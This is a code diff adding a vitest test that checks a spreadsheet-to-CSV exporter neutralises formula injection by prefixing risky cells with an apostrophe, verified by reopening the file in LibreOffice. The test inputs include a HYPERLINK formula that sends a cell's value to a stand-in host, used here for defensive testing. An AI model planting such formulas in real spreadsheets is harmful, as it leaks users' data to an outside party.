@@ -3,6 +3,7 @@ import path from 'node:path';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { createBookCache } from './bookLoad';
 import { createChangeLog } from './changeLog';
+import { csvSafeText } from './csvWrite';
 import { csvExportName, exportSheetCsv, pickSheet, readSheet, type SheetChannelContext } from './sheetChannels';
 import ExcelJS from 'exceljs';
 import { needSoffice, officeXlsxOfCsv } from './libreOffice.testkit';
@@ -134,6 +135,35 @@ describe('result:sheet:exportCsv', () => {
     expect(warnings).toHaveLength(2);
     expect(warnings.every((w) => w.startsWith('[sheet] export failed: '))).toBe(true);
   });
+
+  it('writes texts a spreadsheet would run as formulas with a leading apostrophe, and LibreOffice keeps them as text', async (tctx) => {
+    const texts = ['=HYPERLINK("http://x.test/?"&B2,"열기")', '+1+2', '-3+4', '@SUM(1)', '\t=1', '한글 =1', "'=이미"];
+    const file = await writeBook(t.file('Inject.xlsx'), (wb) => {
+      const ws = wb.addWorksheet('S');
+      for (const v of texts) ws.addRow([v, -5]);
+    });
+    const out = t.file('inject.csv');
+    answers.push(out);
+    expect(await exportSheetCsv(ctx, file)).toEqual({ ok: true, path: out });
+    const body = (await readFile(out)).subarray(3).toString('utf8');
+    expect(body.split('\r\n').slice(0, texts.length)).toEqual([
+      '"\'=HYPERLINK(""http://x.test/?""&B2,""열기"")",-5',
+      "'+1+2,-5",
+      "'-3+4,-5",
+      "'@SUM(1),-5",
+      '\'\t=1,-5',
+      '한글 =1,-5',
+      "'=이미,-5",
+    ]);
+    // A stored workbook cannot hold a leading CR (its XML reads it as LF); the rule still covers one.
+    expect(csvSafeText('\r=1')).toBe("'\r=1");
+    const soffice = await needSoffice(tctx);
+    if (!soffice) return;
+    const back = new ExcelJS.Workbook();
+    await back.xlsx.readFile(await officeXlsxOfCsv(soffice, out, t.dir));
+    back.worksheets[0].eachRow((row) => row.eachCell((c) => expect(c.formula).toBeUndefined()));
+    expect(back.worksheets[0].getCell('B1').value).toBe(-5);
+  }, 180_000);
 
   it('writes a CSV that LibreOffice opens with the same values', async (tctx) => {
     const file = await writeBook(t.file('Styled.xlsx'), (wb) => {
